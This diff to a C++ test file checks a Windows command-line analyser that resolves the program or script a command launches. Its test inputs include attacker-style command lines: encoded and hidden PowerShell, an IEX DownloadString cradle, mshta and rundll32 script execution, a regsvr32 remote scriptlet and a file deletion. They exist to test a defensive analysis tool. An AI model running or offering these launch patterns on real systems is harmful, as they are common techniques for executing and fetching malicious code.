@@ -138,6 +138,7 @@ struct AnalyzeCase {
   const char16_t* program;
   const char16_t* arguments;
   const char16_t* target;
+  HostPayload payload = HostPayload::None;
 };
 
 class AnalyzeTest : public CommandLineTest, public testing::WithParamInterface<AnalyzeCase> {};
@@ -149,6 +150,7 @@ TEST_P(AnalyzeTest, Splits) {
   EXPECT_EQ(result.programPath, c.program);
   EXPECT_EQ(result.arguments, c.arguments);
   EXPECT_EQ(result.targetPath, c.target);
+  EXPECT_EQ(result.payload, c.payload);
 }
 
 constexpr const char16_t* kAppExe = u"C:\\Program Files\\App\\app.exe";
@@ -195,20 +197,20 @@ const AnalyzeCase kAnalyzeCases[] = {
     {"WscriptPath", u"wscript.exe //B //Nologo C:\\s\\a.vbs", {}, u"C:\\Windows\\system32\\wscript.exe",
      u"//B //Nologo C:\\s\\a.vbs", u"C:\\s\\a.vbs"},
     {"WscriptBareScriptMissing", u"cscript.exe run.vbs", {}, u"C:\\Windows\\system32\\cscript.exe",
-     u"run.vbs", u"C:\\Windows\\system32\\cscript.exe"},
+     u"run.vbs", u"C:\\Windows\\system32\\cscript.exe", HostPayload::NotFound},
     {"PowerShellFile", u"powershell.exe -ExecutionPolicy Bypass -File C:\\s\\a.ps1", {},
      u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
      u"-ExecutionPolicy Bypass -File C:\\s\\a.ps1", u"C:\\s\\a.ps1"},
     {"PowerShellCommand", u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe -Command x",
      {}, u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-Command x",
-     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe"},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
     {"PwshShortFileSwitch", u"C:\\PS\\pwsh.exe -f \"C:\\My Scripts\\b.ps1\" -NoExit", {u"C:\\PS\\pwsh.exe"},
      u"C:\\PS\\pwsh.exe", u"-f \"C:\\My Scripts\\b.ps1\" -NoExit", u"C:\\My Scripts\\b.ps1"},
     {"MshtaJavascript", u"mshta.exe javascript:alert(1)", {}, u"C:\\Windows\\system32\\mshta.exe",
-     u"javascript:alert(1)", u"C:\\Windows\\system32\\mshta.exe"},
+     u"javascript:alert(1)", u"C:\\Windows\\system32\\mshta.exe", HostPayload::Inline},
     {"MshtaAddress", u"mshta.exe HTTPS://example.invalid/a.hta", {},
      u"C:\\Windows\\system32\\mshta.exe", u"HTTPS://example.invalid/a.hta",
-     u"C:\\Windows\\system32\\mshta.exe"},
+     u"C:\\Windows\\system32\\mshta.exe", HostPayload::WebAddress},
     {"MshtaFile", u"mshta.exe C:\\h\\a.hta", {}, u"C:\\Windows\\system32\\mshta.exe", u"C:\\h\\a.hta",
      u"C:\\h\\a.hta"},
     {"CmdStart", u"cmd.exe /c start \"\" /min \"C:\\x\\y.exe\" --flag", {u"C:\\x\\y.exe"},
@@ -217,7 +219,7 @@ const AnalyzeCase kAnalyzeCases[] = {
     {"CmdStartNothingLeft", u"cmd /c start /min", {}, u"C:\\Windows\\system32\\cmd.exe",
      u"/c start /min", u"C:\\Windows\\system32\\cmd.exe"},
     {"CmdEcho", u"cmd.exe /c echo hi", {}, u"C:\\Windows\\system32\\cmd.exe", u"/c echo hi",
-     u"C:\\Windows\\system32\\cmd.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", HostPayload::Inline},
     {"CmdNoSwitch", u"cmd.exe C:\\x\\y.exe", {}, u"C:\\Windows\\system32\\cmd.exe", u"C:\\x\\y.exe",
      u"C:\\Windows\\system32\\cmd.exe"},
     {"CmdUpperCaseSwitchAndBareProgram", u"cmd /K notepad", {}, u"C:\\Windows\\system32\\cmd.exe",
@@ -237,7 +239,7 @@ const AnalyzeCase kAnalyzeCases[] = {
      u"C:\\Windows\\system32\\cmd.exe", u"/c start notepad /x", u"C:\\Windows\\system32\\notepad.exe"},
     {"CmdStartEmptyTokenStopsTheDropping", u"cmd /c start \"T\" /b \"\" C:\\x\\y.exe", {},
      u"C:\\Windows\\system32\\cmd.exe", u"/c start \"T\" /b \"\" C:\\x\\y.exe",
-     u"C:\\Windows\\system32\\cmd.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", HostPayload::Inline},
     {"CmdTwoQuotesAreKept", u"cmd /c \"C:\\A B\\x.exe\"", {u"C:\\A B\\x.exe"},
      u"C:\\Windows\\system32\\cmd.exe", u"/c \"C:\\A B\\x.exe\"", u"C:\\A B\\x.exe"},
     // cmd takes the command right after the letter of its switch, with or without a blank.
@@ -261,9 +263,9 @@ const AnalyzeCase kAnalyzeCases[] = {
     {"SlashedUnc", u"//srv/share/app.exe -x", {}, u"//srv/share/app.exe", u"-x",
      u"//srv/share/app.exe"},
     {"MshtaVbscript", u"mshta VBScript:Execute(\"x\")", {}, u"C:\\Windows\\system32\\mshta.exe",
-     u"VBScript:Execute(\"x\")", u"C:\\Windows\\system32\\mshta.exe"},
+     u"VBScript:Execute(\"x\")", u"C:\\Windows\\system32\\mshta.exe", HostPayload::Inline},
     {"MshtaAbout", u"mshta about:blank", {}, u"C:\\Windows\\system32\\mshta.exe", u"about:blank",
-     u"C:\\Windows\\system32\\mshta.exe"},
+     u"C:\\Windows\\system32\\mshta.exe", HostPayload::Inline},
     {"PowerShellSlashFile", u"powershell /file \"C:\\s\\a b.ps1\" -x", {},
      u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"/file \"C:\\s\\a b.ps1\" -x",
      u"C:\\s\\a b.ps1"},
@@ -276,6 +278,93 @@ const AnalyzeCase kAnalyzeCases[] = {
      u"\\\\srv\\share\\tool"},
     {"UncExeAtEnd", u"\\\\srv\\share\\A B\\tool.EXE", {}, u"\\\\srv\\share\\A B\\tool.EXE", u"",
      u"\\\\srv\\share\\A B\\tool.EXE"},
+    // cmd's own rule for the quotes of its command, then "start" with its switches and title.
+    {"CmdQuotedStartWithEmptyTitle", u"cmd.exe /c \"start \"\" \"C:\\Tools\\y.exe\"\"", {u"C:\\Tools\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"start \"\" \"C:\\Tools\\y.exe\"\"", u"C:\\Tools\\y.exe"},
+    {"CmdQuotedProgramWithArguments", u"cmd.exe /c \"C:\\Tools\\y.exe --hidden\"", {u"C:\\Tools\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"C:\\Tools\\y.exe --hidden\"", u"C:\\Tools\\y.exe"},
+    {"CmdQuotedStartWithSwitch", u"cmd /c \"start /min C:\\x\\y.exe\"", {u"C:\\x\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"start /min C:\\x\\y.exe\"", u"C:\\x\\y.exe"},
+    {"CmdQuotedMissingProgramWithArguments", u"cmd /k \"C:\\Gone\\g.exe -q\"", {},
+     u"C:\\Windows\\system32\\cmd.exe", u"/k \"C:\\Gone\\g.exe -q\"", u"C:\\Gone\\g.exe"},
+    // Two quotes around an existing program with a blank in its path are kept; /s, a special
+    // character between them or a third quote strips them, and cmd then reads up to the blank.
+    {"CmdTwoQuotesKeptAroundAnExecutable", u"cmd /c \"C:\\A B\\x.exe\"", {u"C:\\A B\\x.exe", u"C:\\A.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"C:\\A B\\x.exe\"", u"C:\\A B\\x.exe"},
+    {"CmdSlashSStripsTheQuotes", u"cmd /s /c \"C:\\A B\\x.exe\"", {u"C:\\A B\\x.exe", u"C:\\A.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/s /c \"C:\\A B\\x.exe\"", u"C:\\A.exe"},
+    {"CmdSlashSInOneToken", u"cmd /d/s/c \"C:\\A B\\x.exe\"", {u"C:\\A B\\x.exe", u"C:\\A.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/d/s/c \"C:\\A B\\x.exe\"", u"C:\\A.exe"},
+    {"CmdSpecialCharacterStripsTheQuotes", u"cmd /c \"C:\\A B(1)\\x.exe\"",
+     {u"C:\\A B(1)\\x.exe", u"C:\\A.exe"}, u"C:\\Windows\\system32\\cmd.exe",
+     u"/c \"C:\\A B(1)\\x.exe\"", u"C:\\A.exe"},
+    {"CmdTextAfterTheLastQuoteStays", u"cmd /c \"\"C:\\A B\\x.exe\" -y\" -z", {u"C:\\A B\\x.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"\"C:\\A B\\x.exe\" -y\" -z", u"C:\\A B\\x.exe"},
+    {"CmdStartTitleAfterSwitch", u"cmd /c start /min \"\" \"C:\\x\\y.exe\" -a", {u"C:\\x\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c start /min \"\" \"C:\\x\\y.exe\" -a", u"C:\\x\\y.exe"},
+    {"CmdStartTitleWithBlanks", u"cmd /c start \"My Tool\" /b /wait C:\\x\\y.exe", {u"C:\\x\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c start \"My Tool\" /b /wait C:\\x\\y.exe", u"C:\\x\\y.exe"},
+    {"CmdStartSwitchesWithValues", u"cmd /c start /affinity 3 /node 1 /high C:\\x\\y.exe", {u"C:\\x\\y.exe"},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c start /affinity 3 /node 1 /high C:\\x\\y.exe",
+     u"C:\\x\\y.exe"},
+    {"CmdStartFolderOfABareName", u"cmd /c \"start \"\" /d \"C:\\Program Files\\App\" app.exe /tray\"", {kAppExe},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c \"start \"\" /d \"C:\\Program Files\\App\" app.exe /tray\"",
+     kAppExe},
+    {"CmdStartFolderJoined", u"cmd /c start /D\"C:\\Program Files\\App\" app", {kAppExe},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c start /D\"C:\\Program Files\\App\" app", kAppExe},
+    // Hosts whose payload is no file: the host stays the target, and the payload is named.
+    {"MshtaVbscriptRun", u"mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")", {},
+     u"C:\\Windows\\system32\\mshta.exe",
+     u"vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")",
+     u"C:\\Windows\\system32\\mshta.exe", HostPayload::Inline},
+    {"MshtaJavascriptQuoted", u"mshta.exe \"javascript:a=new ActiveXObject('WScript.Shell');close()\"", {},
+     u"C:\\Windows\\system32\\mshta.exe", u"\"javascript:a=new ActiveXObject('WScript.Shell');close()\"",
+     u"C:\\Windows\\system32\\mshta.exe", HostPayload::Inline},
+    {"PowerShellEnc", u"powershell -enc SQBFAFgA", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-enc SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellEncodedCommandAfterValues", u"powershell.exe -nop -w hidden -ep bypass -EncodedCommand SQBFAFgA", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
+     u"-nop -w hidden -ep bypass -EncodedCommand SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellShortestEncodedSwitch", u"powershell /e SQBFAFgA", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"/e SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellEcAlias", u"powershell -EC SQBFAFgA", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-EC SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellAbbreviatedEncoded", u"powershell -ExecutionPolicy Bypass -encod SQBFAFgA", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
+     u"-ExecutionPolicy Bypass -encod SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellPositionalCommand", u"powershell \"IEX (New-Object Net.WebClient).DownloadString('x')\"", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
+     u"\"IEX (New-Object Net.WebClient).DownloadString('x')\"",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellCommandNamingAScript", u"powershell -ex bypass -c C:\\s\\a.ps1", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-ex bypass -c C:\\s\\a.ps1",
+     u"C:\\s\\a.ps1"},
+    {"PowerShellFileFromStandardInput", u"powershell -File -", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-File -",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"PowerShellInteractive", u"powershell -NoExit -NoLogo", {},
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", u"-NoExit -NoLogo",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe"},
+    {"PwshPositionalIsAFile", u"C:\\PS\\pwsh.exe -NoProfile C:\\s\\b.ps1 -x", {u"C:\\PS\\pwsh.exe"},
+     u"C:\\PS\\pwsh.exe", u"-NoProfile C:\\s\\b.ps1 -x", u"C:\\s\\b.ps1"},
+    {"PwshDoubleDashCommand", u"C:\\PS\\pwsh.exe --command Get-Date", {u"C:\\PS\\pwsh.exe"},
+     u"C:\\PS\\pwsh.exe", u"--command Get-Date", u"C:\\PS\\pwsh.exe", HostPayload::Inline},
+    {"CmdBuiltInsOnly", u"cmd /c set x=1&&del /q C:\\t\\*", {}, u"C:\\Windows\\system32\\cmd.exe",
+     u"/c set x=1&&del /q C:\\t\\*", u"C:\\Windows\\system32\\cmd.exe", HostPayload::Inline},
+    {"CmdThroughEncodedPowerShell", u"cmd /c powershell -enc SQBFAFgA", {},
+     u"C:\\Windows\\system32\\cmd.exe", u"/c powershell -enc SQBFAFgA",
+     u"C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", HostPayload::Inline},
+    {"Rundll32Javascript", u"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";alert(1)", {},
+     u"C:\\Windows\\system32\\rundll32.exe", u"javascript:\"\\..\\mshtml,RunHTMLApplication \";alert(1)",
+     u"C:\\Windows\\system32\\rundll32.exe", HostPayload::Inline},
+    {"Regsvr32ScriptletFromAnAddress", u"regsvr32 /s /n /u /i:https://example.invalid/x.sct scrobj.dll", {},
+     u"C:\\Windows\\system32\\regsvr32.exe", u"/s /n /u /i:https://example.invalid/x.sct scrobj.dll",
+     u"scrobj.dll", HostPayload::WebAddress},
 };
 
 INSTANTIATE_TEST_SUITE_P(Cases, AnalyzeTest, testing::ValuesIn(kAnalyzeCases),
@@ -341,6 +430,42 @@ TEST_F(CommandLineTest, OfflineAnalysisMapsAndSearchesTheInstallation) {
     EXPECT_EQ(result.programPath, c.program);
     EXPECT_EQ(result.targetPath, c.target);
   }
+}
+
+// An installation below a drive's root: no . or .. leads out of it into the analysing
+// machine's own files (present here), and another drive or a share is never looked at.
+TEST_F(CommandLineTest, OfflineAnalysisNeverLeavesTheInstallation) {
+  const PathVariables image{true, u"C:\\img\\Windows", u"C:\\img\\", u""};
+  fake->AddFile(u"C:\\x\\a.exe");
+  fake->AddFile(u"C:\\x\\a.dll");
+  fake->AddFile(u"C:\\img\\Windows\\System32\\rundll32.exe");
+  fake->AddFile(u"C:\\img\\Windows\\System32\\cmd.exe");
+  fake->AddFile(u"E:\\x\\a.exe");
+  struct Case {
+    const char16_t* command;
+    const char16_t* target;
+  } const cases[] = {
+      {u"C:\\..\\x\\a.exe", u"C:\\img\\x\\a.exe"},
+      {u"\"C:\\..\\x\\a.exe\" -q", u"C:\\img\\x\\a.exe"},
+      {u"%SystemRoot%\\..\\..\\x\\a.exe", u"C:\\img\\x\\a.exe"},
+      {u"\"%SystemDrive%\\..\\x\\a.exe\"", u"C:\\img\\x\\a.exe"},
+      {u"\\\\?\\%SystemRoot%\\..\\..\\x\\a.exe", u"C:\\img\\x\\a.exe"},
+      {u"rundll32.exe C:\\..\\x\\a.dll,Run", u"C:\\img\\x\\a.dll"},
+      {u"rundll32.exe \"%SystemRoot%\\..\\..\\x\\a\",Run", u"C:\\img\\x\\a"},
+      {u"cmd /c C:\\Windows\\..\\..\\x\\a.exe", u"C:\\img\\x\\a.exe"},
+      {u"cmd /c \"start \"\" \"%SystemDrive%\\..\\x\\a.exe\"\"", u"C:\\img\\x\\a.exe"},
+      {u"E:\\x\\a.exe -q", u"E:\\x\\a.exe"},
+      {u"\\\\server\\share\\a.exe", u"\\\\server\\share\\a.exe"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(ToUtf8(c.command));
+    const CommandTarget result = AnalyzeCommandLine(c.command, image);
+    EXPECT_EQ(result.targetPath, c.target);
+  }
+  // Nothing of another drive is looked for, not even the program's prefixes.
+  fake->ResetCallCounts();
+  AnalyzeCommandLine(u"E:\\Program Files\\App\\app.exe -x", image);
+  EXPECT_EQ(fake->CallCount(Call::GetFileAttributes), 0u);
 }
 
 TEST_F(CommandLineTest, PrefixSearchStopsAtTheFirstFoundPrefix) {
